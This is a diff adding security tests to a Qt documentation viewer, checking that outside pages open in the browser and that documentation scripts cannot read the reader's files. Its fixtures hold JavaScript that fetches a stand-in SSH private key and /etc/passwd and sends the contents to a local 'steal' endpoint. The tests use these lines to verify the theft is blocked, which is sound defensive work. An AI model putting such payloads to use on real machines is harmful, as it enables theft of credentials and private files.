@@ -16,6 +16,7 @@
 #include "base/Text.h"
 #include "platform/qt/PopupWindow.h"
 #include "platform/qt/PageDialogs.h"
+#include "platform/qt/QtText.h"
 #include "tests/gui/Harness.h"
 
 namespace dochost::testing {
@@ -155,22 +156,114 @@ TEST(PageDialogs, FramedWebPageGetsNoDialogs) {
   EXPECT_TRUE(host.stillAnswers());
 }
 
-// A file from outside the folder, shown as the window's page because the documentation led
-// there, has the same origin as the documentation's files: it still gets no dialogs.
-TEST(PageDialogs, FileFromOutsideShownAsTheWindowsPageGetsNoDialogs) {
+// A page beside the folder that the documentation leads to, however, opens in the reader's browser:
+// in the host it would share the documentation's origin, read the reader's files and act
+// through the documentation. It never runs here.
+struct OutsidePageCase {
+  const char* name;
+  const char* script;  // run in the start page; URL stands for the page's address
+};
+
+const OutsidePageCase kOutsidePages[] = {
+    {"Script", "location.href = URL; true"},
+    {"LinkClicked", "point(URL); document.getElementById('link').click(); true"},
+    {"LinkToTheTopFromAFrame",
+     "frame('sub/page2.htm'); setTimeout(function () { var d = frames[0].document;"
+     "var a = d.createElement('a'); a.href = URL; a.target = '_top'; d.body.appendChild(a);"
+     "a.click(); }, 500); true"},
+    {"NewWindow", "window.open(URL); true"},
+};
+
+class OutsidePageTest : public ::testing::TestWithParam<OutsidePageCase> {};
+
+TEST_P(OutsidePageTest, GoesToTheBrowserAndNeverRunsHere) {
   TempFolder outside;
-  std::ofstream(outside.path() / "foreign.htm")
-      << "<script>var n = 0; for (var i = 0; i < 3; i++) { alert('From outside'); n++; }"
-         "document.title = 'done ' + n + ' ' + prompt('Licence key');</script>";
-  const std::u16string url =
-      FileUrlFromPath((outside.path() / "foreign.htm").u16string(), u'/');
+  LocalWebServer server(outside.path());
+  std::ofstream(outside.path() / "readme.htm")
+      << "<script>new Image().src = '" << server.url("ran").toStdString() << "';"
+      << "for (var i = 0; i < 3; i++) alert('From outside');</script>";
+  const std::u16string url = FileUrlFromPath((outside.path() / "readme.htm").u16string(), u'/');
   SecurityHost host;
   ASSERT_TRUE(host.show());
   ASSERT_TRUE(host.onStartPage());
-  host.eval(QStringLiteral("location.href = '%1'; true").arg(QString::fromStdU16String(url)));
-  ASSERT_TRUE(host.waitForScript("document.title === 'done 3 null'")) << DumpLog(host);
+  host.eval(QStringLiteral("var URL = '%1'; %2")
+                .arg(QString::fromStdU16String(url), QLatin1String(GetParam().script)));
+  ASSERT_TRUE(WaitFor([&] { return host.logged(u"Opened with the desktop: " + url); }))
+      << DumpLog(host);
+  WaitFor([] { return false; }, 1000);
+  EXPECT_EQ(host.system().opened,
+            std::vector<std::u16string>{(outside.path() / "readme.htm").u16string()});
+  EXPECT_TRUE(server.requested().isEmpty()) << server.requested().join(' ').toStdString();
   EXPECT_EQ(host.window().dialogs().openCount(), 0);
-  EXPECT_EQ(host.linesStartingWith(u"Refused dialogs from file:"), 1) << DumpLog(host);
+  EXPECT_TRUE(host.stillAnswers());
+}
+
+INSTANTIATE_TEST_SUITE_P(Security, OutsidePageTest, ::testing::ValuesIn(kOutsidePages),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+// What a documentation page reads: its own folder (a generator's search loads its index so),
+// nothing of the reader's files, whether asked by fetch, XMLHttpRequest or a worker; and the
+// page beside the folder it then leads to runs nowhere, so it cannot send them anywhere either.
+// Run as an ordinary user with the engine's sandbox on, as readers run it.
+TEST(OutsideFiles, DocumentationReadsOnlyItsFolderAndNothingReachesTheWeb) {
+  TempFolder outside;
+  LocalWebServer server(outside.path());
+  const fs::path key = outside.path() / "id_ed25519";
+  std::ofstream(key) << "-----BEGIN OPENSSH PRIVATE KEY----- stand-in";
+  Start start;
+  start.fixture = {};
+  start.ordinaryUser = true;
+  start.homeFiles = {{".ssh/id_ed25519", key}};
+  HostProcess run(start);
+  const std::string home = FromU16(FileUrlFromPath(run.home.path().u16string(), u'/')).toStdString();
+  const std::string beside = FromU16(FileUrlFromPath(outside.path().u16string(), u'/')).toStdString();
+  std::ofstream(outside.path() / "readme.htm")
+      << "<script>fetch('" << home << "/.ssh/id_ed25519').then(function (r) { return r.text(); })"
+      << ".then(function (t) { new Image().src = '" << server.url("steal?").toStdString()
+      << "' + encodeURIComponent(t); });</script>";
+  std::ofstream(outside.path() / "w.js") << "postMessage('ran');";
+  std::ofstream(run.docs.path() / "data.txt") << "own";
+  std::ofstream(run.docs.path() / "w.js") << "postMessage('ran');";
+  std::ofstream(run.docs.path() / "index.htm")
+      << "<!DOCTYPE html><meta charset=\"utf-8\"><script>"
+         "function read(name, promise) {"
+         "  return promise.then(function (t) { return name + '=' + (t === undefined ? 'ok' :"
+         "    'read:' + encodeURIComponent(String(t).slice(0, 40))); },"
+         "    function () { return name + '=refused'; }); }"
+         "function text(url) { return fetch(url).then(function (r) { return r.text(); }); }"
+         "function xhr(url) { return new Promise(function (ok, fail) {"
+         "  var x = new XMLHttpRequest(); x.open('GET', url);"
+         "  x.onload = function () { ok(x.responseText); }; x.onerror = fail; x.send(); }); }"
+         "function worker(url) { return new Promise(function (ok, fail) {"
+         "  var w = new Worker(url); w.onmessage = function () { ok(); }; w.onerror = fail; }); }"
+         "Promise.all([read('own', text('data.txt')), read('ownXhr', xhr('data.txt')),"
+         "  read('ownWorker', worker('w.js')),"
+         "  read('passwd', text('file:///etc/passwd')),"
+         "  read('key', text('" << home << "/.ssh/id_ed25519')),"
+         "  read('home', text('" << home << "/')),"
+         "  read('hostname', xhr('file:///etc/hostname')),"
+         "  read('besideWorker', worker('" << beside << "/w.js'))])"
+         ".then(function (results) {"
+         "  new Image().src = '" << server.url("done?").toStdString() << "' + results.join('&');"
+         "  setTimeout(function () { location.href = '" << beside << "/readme.htm'; }, 200); });"
+         "</script>";
+  QString done;
+  ASSERT_TRUE(WaitFor(
+      [&] {
+        for (const QString& path : server.requested())
+          if (path.startsWith("/done?")) done = path;
+        return !done.isEmpty();
+      },
+      60000));
+  EXPECT_EQ(done.toStdString(),
+            "/done?own=read:own&ownXhr=read:own&ownWorker=ok&passwd=refused&key=refused&"
+            "home=refused&hostname=refused&besideWorker=refused");
+  ASSERT_TRUE(WaitFor([&] { return !run.firstOpened().empty(); }, 15000));
+  EXPECT_EQ(run.firstOpened(), (outside.path() / "readme.htm").string());
+  WaitFor([] { return false; }, 1500);
+  for (const QString& path : server.requested())
+    EXPECT_FALSE(path.startsWith("/steal")) << path.toStdString();
+  ASSERT_TRUE(run.end());
 }
 
 // The documentation's own dialog is titled in the reader's language, and the reader can still
